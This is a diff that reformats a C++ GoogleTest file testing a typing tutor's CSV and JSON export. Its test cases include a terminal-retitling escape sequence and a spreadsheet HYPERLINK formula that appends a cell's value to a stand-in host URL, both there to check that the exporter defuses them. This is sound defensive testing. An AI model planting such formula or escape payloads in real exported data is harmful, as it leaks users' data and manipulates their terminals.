@@ -1,13 +1,10 @@
 // The line history exported as CSV and as JSON lines, parsed back.
 
-#include "shell/export.h"
-
 #include <fcntl.h>
 #include <gtest/gtest.h>
 #include <sqlite3.h>
-#include <unistd.h>
-
 #include <sys/stat.h>
+#include <unistd.h>
 
 #include <algorithm>
 #include <chrono>
@@ -23,6 +20,7 @@
 
 #include "console/charset.h"
 #include "console/utf8.h"
+#include "shell/export.h"
 #include "stats/store.h"
 
 namespace {
@@ -94,7 +92,8 @@ class JsonReader {
       return Json{};
     }
     size_t end = i_;
-    while (end < t_.size() && std::string("-+.0123456789eE").find(t_[end]) != std::string::npos) ++end;
+    while (end < t_.size() && std::string("-+.0123456789eE").find(t_[end]) != std::string::npos)
+      ++end;
     if (end == i_) throw std::runtime_error("bad value at " + std::to_string(i_));
     const double d = std::stod(t_.substr(i_, end - i_));
     i_ = end;
@@ -109,7 +108,8 @@ class JsonReader {
   bool at(char c) const { return i_ < t_.size() && t_[i_] == c; }
   void expect(char c) {
     skip();
-    if (!at(c)) throw std::runtime_error(std::string("expected ") + c + " at " + std::to_string(i_));
+    if (!at(c))
+      throw std::runtime_error(std::string("expected ") + c + " at " + std::to_string(i_));
     ++i_;
   }
   void skip() {
@@ -168,12 +168,24 @@ class JsonReader {
       }
       const char e = t_.at(i_++);
       switch (e) {
-        case '"': s += '"'; break;
-        case '\\': s += '\\'; break;
-        case '/': s += '/'; break;
-        case 'n': s += '\n'; break;
-        case 'r': s += '\r'; break;
-        case 't': s += '\t'; break;
+        case '"':
+          s += '"';
+          break;
+        case '\\':
+          s += '\\';
+          break;
+        case '/':
+          s += '/';
+          break;
+        case 'n':
+          s += '\n';
+          break;
+        case 'r':
+          s += '\r';
+          break;
+        case 't':
+          s += '\t';
+          break;
         case 'u': {
           const long cp = std::stol(t_.substr(i_, 4), nullptr, 16);
           i_ += 4;
@@ -186,7 +198,8 @@ class JsonReader {
           }
           break;
         }
-        default: throw std::runtime_error("bad escape");
+        default:
+          throw std::runtime_error("bad escape");
       }
     }
     expect('"');
@@ -227,7 +240,8 @@ class ExportTest : public ::testing::Test {
     const std::string typed = "a;\"b\\ \x82";
     for (size_t i = 0; i < sample.size(); ++i)
       a.strikes.push_back({charset::toCodePoint(static_cast<uint8_t>(sample[i])),
-                           charset::toCodePoint(static_cast<uint8_t>(typed[i])), static_cast<uint32_t>(i * 100)});
+                           charset::toCodePoint(static_cast<uint8_t>(typed[i])),
+                           static_cast<uint32_t>(i * 100)});
     store.recordLine(a);
     stats::LineRecord b;
     b.whenUtc = kWhen + 61;
@@ -265,17 +279,36 @@ TEST_F(ExportTest, CsvHasAHeaderAndReadsBack) {
   EXPECT_EQ(err, "");
   const auto rows = parseCsv(out);
   ASSERT_EQ(rows.size(), 3u) << out;
-  const std::vector<std::string> header = {"line", "when", "mode", "course_line", "keys", "errors",
-                                           "seconds", "keys_per_minute", "accuracy", "wpm", "wpm5",
-                                           "words", "ended", "expected", "typed", "ms"};
+  const std::vector<std::string> header = {
+      "line",     "when", "mode", "course_line", "keys",  "errors",   "seconds", "keys_per_minute",
+      "accuracy", "wpm",  "wpm5", "words",       "ended", "expected", "typed",   "ms"};
   EXPECT_EQ(rows[0], header);
-  const std::vector<std::string> first = {"1", "2023-11-14T22:13:20Z", "sentence", "0", "7", "2", "1.250",
-                                          "288", "66", "96", "57", "2", "done", "a,\"b\\\\\\x09\xC3\xA9",
-                                          "a;\"b\\\\ \xC3\xA9", "0 100 200 300 400 500 600"};
+  const std::vector<std::string> first = {"1",
+                                          "2023-11-14T22:13:20Z",
+                                          "sentence",
+                                          "0",
+                                          "7",
+                                          "2",
+                                          "1.250",
+                                          "288",
+                                          "66",
+                                          "96",
+                                          "57",
+                                          "2",
+                                          "done",
+                                          "a,\"b\\\\\\x09\xC3\xA9",
+                                          "a;\"b\\\\ \xC3\xA9",
+                                          "0 100 200 300 400 500 600"};
   EXPECT_EQ(rows[1], first);
   // Left with Esc after two keys: the keys struck, and no speed.
-  const std::vector<std::string> second = {"2", "2023-11-14T22:14:21Z", "course", "7", "2", "0", "0.500",
-                                           "", "100", "", "", "0", "escaped", "xy", "xy", "0 210"};
+  const std::vector<std::string> second = {"2",       "2023-11-14T22:14:21Z",
+                                           "course",  "7",
+                                           "2",       "0",
+                                           "0.500",   "",
+                                           "100",     "",
+                                           "",        "0",
+                                           "escaped", "xy",
+                                           "xy",      "0 210"};
   EXPECT_EQ(rows[2], second);
 }
 
@@ -477,7 +510,8 @@ std::vector<std::string> rawFields(const std::string& row) {
 void expectShowable(const std::string& out) {
   for (size_t i = 0; i < out.size(); ++i) {
     const auto c = static_cast<unsigned char>(out[i]);
-    EXPECT_TRUE(c >= 32 ? c != 127 : c == '\n') << "byte " << int{c} << " at " << i << " of " << out;
+    EXPECT_TRUE(c >= 32 ? c != 127 : c == '\n')
+        << "byte " << int{c} << " at " << i << " of " << out;
   }
   EXPECT_EQ(utf8::valid(out), out);
   EXPECT_EQ(out.find("\xc2\x80"), std::string::npos);
@@ -490,20 +524,23 @@ TEST(CsvFields, ControlsAreEscapedFormulasDefusedAndBlanksQuoted) {
     std::string mode, field;
   } cases[] = {
       {"sentence", "sentence"},
-      {"\x1b]0;PWNED\a", "\"\\x1b]0;PWNED\\x07\""},    // retitles the terminal, raw
-      {"a\\b", "a\\\\b"},                             // a backslash is the escape's own
-      {"\xc2\x9b" "2J\x9b", "\\xc2\\x9b2J\\x9b"},     // C1 CSI, as a character and a stray byte
+      {"\x1b]0;PWNED\a", "\"\\x1b]0;PWNED\\x07\""},  // retitles the terminal, raw
+      {"a\\b", "a\\\\b"},                            // a backslash is the escape's own
+      {"\xc2\x9b"
+       "2J\x9b",
+       "\\xc2\\x9b2J\\x9b"},  // C1 CSI, as a character and a stray byte
       {"caf\xc3\xa9 \xe2\x80\x9b", "caf\xc3\xa9 \xe2\x80\x9b"},  // text beyond ASCII stays
       {"bad\xff", "bad\\xff"},
-      {std::string("n\0l", 3), "\"n\\x00l\""},         // a NUL never written
-      {"=HYPERLINK(\"http://e.x/?\"&A1,\"ok\")", "\"'=HYPERLINK(\"\"http://e.x/?\"\"&A1,\"\"ok\"\")\""},
+      {std::string("n\0l", 3), "\"n\\x00l\""},  // a NUL never written
+      {"=HYPERLINK(\"http://e.x/?\"&A1,\"ok\")",
+       "\"'=HYPERLINK(\"\"http://e.x/?\"\"&A1,\"\"ok\"\")\""},
       {"+1", "'+1"},
       {"-1", "'-1"},
       {"@SUM(A1)", "'@SUM(A1)"},
       {"\tx", "\"'\\x09x\""},
       {"\rx", "\"'\\x0dx\""},
-      {"a=b", "a=b"},                                 // only a formula's first character
-      {"a\tb", "\"a\\x09b\""},                       // a tab is quoted
+      {"a=b", "a=b"},           // only a formula's first character
+      {"a\tb", "\"a\\x09b\""},  // a tab is quoted
       {" lead", "\" lead\""},
       {"trail ", "\"trail \""},
       {"x,y", "\"x,y\""},
@@ -524,9 +561,9 @@ TEST(CsvFields, TypedAndExpectedTextsAreGuardedNumbersAreNot) {
   } cases[] = {
       {'=', '-', "'=", "'-"},
       {'@', '+', "'@", "'+"},
-      {27, 7, "\"\\x1b\"", "\"\\x07\""},   // ESC expected, BEL typed
-      {'a', 0, "a", ""},                    // a NUL key is left out
-      {0, 'x', "", "x"},                    // past the end of the line
+      {27, 7, "\"\\x1b\"", "\"\\x07\""},  // ESC expected, BEL typed
+      {'a', 0, "a", ""},                  // a NUL key is left out
+      {0, 'x', "", "x"},                  // past the end of the line
       {'\\', '\t', "\\\\", "\"'\\x09\""},
   };
   for (const auto& c : cases) {
@@ -582,7 +619,11 @@ TEST(ExportJson, ValidWhateverTheDatabaseHolds) {
   } cases[] = {
       {HUGE_VAL, "sentence", "sentence"},
       {-HUGE_VAL, "s\xff\xfe", "s\xEF\xBF\xBD\xEF\xBF\xBD"},
-      {std::nan(""), "\xc2\x9d" "0;X\xc2\x9c", "\xc2\x9d" "0;X\xc2\x9c"},  // C1 escaped, read back
+      {std::nan(""),
+       "\xc2\x9d"
+       "0;X\xc2\x9c",
+       "\xc2\x9d"
+       "0;X\xc2\x9c"},  // C1 escaped, read back
       {1e300, std::string("a\0\x1b", 3), std::string("a\0\x1b", 3)},
   };
   for (const auto& c : cases) {
@@ -673,11 +714,12 @@ TEST_F(ExportTest, AReadFailureHalfWayWritesNothing) {
   sqlite3* raw = nullptr;
   ASSERT_EQ(sqlite3_open(db.c_str(), &raw), SQLITE_OK);
   sqlite3_stmt* s = nullptr;
-  ASSERT_EQ(sqlite3_prepare_v2(raw,
-                               "SELECT pageno FROM dbstat WHERE name = 'lines' AND pagetype = 'leaf' "
-                               "ORDER BY path DESC LIMIT 1",
-                               -1, &s, nullptr),
-            SQLITE_OK)
+  ASSERT_EQ(
+      sqlite3_prepare_v2(raw,
+                         "SELECT pageno FROM dbstat WHERE name = 'lines' AND pagetype = 'leaf' "
+                         "ORDER BY path DESC LIMIT 1",
+                         -1, &s, nullptr),
+      SQLITE_OK)
       << sqlite3_errmsg(raw);
   ASSERT_EQ(sqlite3_step(s), SQLITE_ROW);
   const int64_t page = sqlite3_column_int64(s, 0);
@@ -721,7 +763,9 @@ TEST(ServerExport, LearnerAndClassComeFirst) {
   s.line.strikes = {{97, 98, 0}};
   EXPECT_EQ(csvServerHeader().rfind("learner,class,line,when,mode,", 0), 0u);
   EXPECT_EQ(csvServerRow(s),
-            "\"o'brien, j\",4b,0b0e3c1a-6f1e-4c59-9d3e-2b8f1e0a7c11,2023-11-14T22:13:20Z,drill,0,1,0,0.000,0,0,0,0,0,"
+            "\"o'brien, "
+            "j\",4b,0b0e3c1a-6f1e-4c59-9d3e-2b8f1e0a7c11,2023-11-14T22:13:20Z,drill,0,1,0,0.000,0,"
+            "0,0,0,0,"
             "done,a,b,0\n");
   const std::string json = jsonServerRow(s);
   JsonReader reader(json);
